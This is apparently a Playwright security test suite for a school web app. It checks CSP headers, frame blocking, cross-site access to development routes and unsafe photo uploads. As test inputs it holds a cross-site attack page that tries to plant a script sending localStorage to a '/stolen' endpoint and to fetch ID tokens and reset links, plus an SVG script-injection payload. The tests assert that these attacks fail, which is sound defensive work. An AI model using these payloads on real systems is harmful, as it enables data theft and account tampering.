import type { Page } from '@playwright/test';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';

import { PNG_SIGNATURE } from '../server/png';
import { dashboardTitle, openLogin, signIn } from './support/app';
import { expect, test } from './support/fixtures';

/** Collects every policy violation the page reports, from before its first script runs. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  // Has to be called before the first navigation. The script runs again in each new document, so
  // the list starts empty there, and the returned function reads only the violations of the
  // document then open.
  await page.addInitScript(() => {
    const seen: string[] = [];
    Object.assign(window, { policyViolations: seen });
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.violatedDirective} ${event.blockedURI}`),
    );
  });
  return () =>
    page.evaluate(() => (window as unknown as { policyViolations: string[] }).policyViolations);
}

test('the app runs under its content security policy, with the protective headers', async ({
  page,
}) => {
  const violations = await watchViolations(page);
  // The response may be null; empty headers then make the expectations below fail with a clear
  // message.
  const document = await page.goto('/');
  const headers = document?.headers() ?? {};
  expect(headers['content-security-policy']).toMatch(/^default-src 'self'; script-src 'self'/);
  expect(headers['content-security-policy']).toContain("frame-ancestors 'none'");
  expect(headers).toMatchObject({
    'x-content-type-options': 'nosniff',
    'referrer-policy': 'no-referrer',
    'x-frame-options': 'DENY',
  });

  await signIn(page, 'siswa@orvik.sch.id');
  await expect(dashboardTitle(page)).toBeVisible();
  // Waiting for a news image, then visiting the other tabs, makes the app load its various
  // contents under the policy before the violations are read.
  await expect(page.locator('img[src*="/uploads/news/"]').first()).toBeVisible();
  await page.getByRole('tab', { name: 'Tagihan', exact: true }).click();
  await expect(page.getByText('Ringkasan Sisa Tagihan').filter({ visible: true })).toBeVisible();
  await page.getByRole('tab', { name: 'Profil' }).click();
  await expect(page.getByText('Keluar dari sesi akun ini')).toBeVisible();
  expect(await violations()).toEqual([]);
});

test('the Google sign-in draws its logo from the app itself, under the policy', async ({
  page,
  server,
}) => {
  const violations = await watchViolations(page);
  const elsewhere: string[] = [];
  // Registered before the app opens, so that its very first requests are recorded too.
  page.on('request', (request) => {
    if (!request.url().startsWith(`${server.origin}/`)) elsewhere.push(request.url());
  });
  await openLogin(page);
  const logo = page.getByRole('button', { name: 'Masuk dengan Google' }).locator('img');
  // `complete` is also true for an image that failed to load, so the width is checked as well: a
  // broken image has a natural width of 0.
  await expect(logo).toHaveJSProperty('complete', true);
  expect(await logo.evaluate((image: HTMLImageElement) => image.naturalWidth)).toBeGreaterThan(0);
  // A data: URL carries its content in itself and contacts no other host.
  expect(elsewhere.filter((url) => !url.startsWith('data:'))).toEqual([]);
  expect(await violations()).toEqual([]);
});

interface AnotherSite {
  url: string;
  /** The addresses asked of the site, the page's own first. */
  received: string[];
  close: () => void;
}

/** Serves `html` at a loopback origin of its own, as another site's page. */
async function anotherSite(html: string): Promise<AnotherSite> {
  const received: string[] = [];
  const site = createServer((request, reply) => {
    received.push(request.url ?? '');
    reply.end(html);
  });
  await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve));
  return {
    url: `http://localhost:${(site.address() as AddressInfo).port}/`,
    received,
    close: () => site.close(),
  };
}

test('no other site shows the app in a frame', async ({ page, server }) => {
  const site = await anotherSite(`<iframe src="${server.origin}/" title="app"></iframe>`);
  try {
    // The wait starts before the navigation, or the frame's response could arrive unnoticed. Its
    // status 200 shows that the server did deliver the page and that the refusal came from the
    // browser.
    const framed = page.waitForResponse(`${server.origin}/`);
    await page.goto(site.url);
    expect((await framed).status()).toBe(200);
    // The browser shows its own error page in place of the refused page.
    await expect.poll(() => page.frames()[1]?.url()).toMatch(/^chrome-error:/);
  } finally {
    // Runs even when an expectation fails, so no server is left listening.
    site.close();
  }
  // Opened on its own, it shows.
  await openLogin(page);
});

// The router reads escapes, so each spelling names the same development routes.
const DEV_SPELLINGS = ['__dev', '%5F%5Fdev', '%5f%5fdev', '_%5Fdev', '__de%76', '%5F%5F%64%65%76'];

/**
 * A page of another site that, under every spelling, either plants a page under /api whose
 * script would send the app's stored data home, asks for a Google ID token and reads the
 * sent reset links, or resets the server (which signs everybody out).
 */
function devRouteAttack(origin: string, attack: 'plant' | 'reset'): string {
  const plant = `
    const sink = Object.assign(document.createElement('iframe'), { name: 'sink' + n });
    const form = Object.assign(document.createElement('form'), {
      method: 'post', target: sink.name, action: dev + '/faults',
    });
    const planted = {
      path: '/api/planted-' + n,
      contentType: 'text/html',
      body: '<script>fetch(' + JSON.stringify(location.origin + '/stolen?' + n) +
        ' + "&" + encodeURIComponent(JSON.stringify(localStorage)))<' + '/script>',
    };
    for (const [name, value] of Object.entries(planted)) {
      form.append(Object.assign(document.createElement('input'), { name, value }));
    }
    document.body.append(sink, form);
    form.submit();
    const email = new URLSearchParams({ email: 'siswa@orvik.sch.id' });
    fetch(dev + '/google/id-token', { method: 'POST', mode: 'no-cors', body: email });
    fetch(dev + '/sent-links', { mode: 'no-cors' });`;
  const reset = `fetch(dev + '/reset', { method: 'POST', mode: 'no-cors' });`;
  const script = `${JSON.stringify(DEV_SPELLINGS)}.forEach((spelling, n) => {
    const dev = ${JSON.stringify(origin)} + '/' + spelling;
    ${attack === 'plant' ? plant : reset}
  });`;
  return `<!DOCTYPE html><html><body><script>${script}</script></body></html>`;
}

test("another site's page reaches no development route, however it spells the path", async ({
  page,
  server,
}) => {
  await signIn(page, 'siswa@orvik.sch.id');
  await expect(dashboardTitle(page)).toBeVisible();
  const answers: string[] = [];
  page.on('response', (response) => {
    const path = response.url().slice(server.origin.length);
    // The app's own files (a screen's chunk fetched ahead while the page is idle) are not asked
    // for by the other site.
    const appFile = path.startsWith('/_expo/') || path.startsWith('/assets/');
    if (response.url().startsWith(server.origin) && !path.startsWith('/api/') && !appFile) {
      answers.push(`${response.status()} ${path}`);
    }
  });
  const planting = await anotherSite(devRouteAttack(server.origin, 'plant'));
  const resetting = await anotherSite(devRouteAttack(server.origin, 'reset'));
  try {
    await page.goto(planting.url);
    await expect.poll(() => answers.length).toBe(DEV_SPELLINGS.length * 3);
    // Nothing was planted under /api, so no page there runs anything.
    for (const n of DEV_SPELLINGS.keys()) {
      const opened = await page.goto(`${server.origin}/api/planted-${n}`);
      expect(opened?.status()).toBe(404);
      expect(opened?.headers()['content-security-policy']).toBe(
        "default-src 'none'; frame-ancestors 'none'",
      );
    }
    expect(planting.received.filter((path) => path.startsWith('/stolen'))).toEqual([]);

    await page.goto(resetting.url);
    await expect.poll(() => answers.length).toBe(DEV_SPELLINGS.length * 4);
    expect(answers.filter((answer) => !answer.startsWith('403 '))).toEqual([]);
  } finally {
    planting.close();
    resetting.close();
  }
  // Nobody was signed in or out: siswa@ is still signed in, and no Google sign-in happened.
  await page.goto('/');
  await expect(dashboardTitle(page)).toBeVisible();
  expect(await server.journal('/api/mobile-auth/google-login')).toEqual([]);
});

// An applicant may upload a "photo"; the attack makes it a page whose script runs in the
// app's origin when someone opens its address.
const SCRIPT = "<script>localStorage.setItem('pwned', document.domain)</script>";
const SVG = `<svg xmlns="http://www.w3.org/2000/svg">${SCRIPT}</svg>`;

test("an applicant's photo cannot run script in the app's origin", async ({ page, server }) => {
  const token = await server.tokenOf('lunas@orvik.sch.id');
  // `headers` stands after the spread and so replaces any passed in `init`. For a form, `fetch`
  // adds the content type with its boundary itself.
  const api = (path: string, init: RequestInit = {}) =>
    fetch(`${server.origin}/api/mobile-student/${path}`, {
      ...init,
      headers: { authorization: `Bearer ${token}` },
    });
  const dialogs: string[] = [];
  // Once a listener exists, Playwright leaves dialogs to it, and an unanswered one would block the
  // page.
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });

  // File name, content and declared type. The second one claims to be a JPEG in both name and
  // type, so only a look at its bytes can refuse it. The order matters: the answers are compared
  // by position at the end.
  const attempts: [string, BlobPart, string][] = [
    ['photo.svg', SVG, 'image/svg+xml'],
    ['photo.jpg', SVG, 'image/jpeg'],
    ['photo.html', `<html><body>${SCRIPT}</body></html>`, 'text/html'],
    // A PNG by its first bytes, a page after them: taken, but only ever served as a PNG.
    ['photo.png', new Blob([Uint8Array.from(PNG_SIGNATURE), SVG]), 'image/png'],
  ];
  const answers: string[] = [];
  for (const [name, bytes, type] of attempts) {
    const form = new FormData();
    form.append('photo', new Blob([bytes], { type }), name);
    const reply = await api('upload_photo', { method: 'POST', body: form });
    answers.push(((await reply.json()) as { message: string }).message);
    // A refused upload leaves no new photo to open; only the PNG gets past this line.
    if (!reply.ok) continue;
    const { data } = (await (await api('profile')).json()) as { data: { student_img_url: string } };
    // Opened as a page of its own and not in an image element, because that is where a script
    // inside it could run.
    const photo = await page.goto(data.student_img_url);
    expect(photo?.headers()).toMatchObject({
      'content-type': 'image/png',
      'x-content-type-options': 'nosniff',
      'content-security-policy': "default-src 'none'",
    });
  }

  // Local storage belongs to an origin, so the entry is looked up from a page of the app itself.
  await page.goto('/');
  expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull();
  expect(dialogs).toEqual([]);
  expect(answers).toEqual([
    'Format file tidak didukung',
    'Format file tidak didukung',
    'Format file tidak didukung',
    'Foto berhasil diunggah.',
  ]);
});
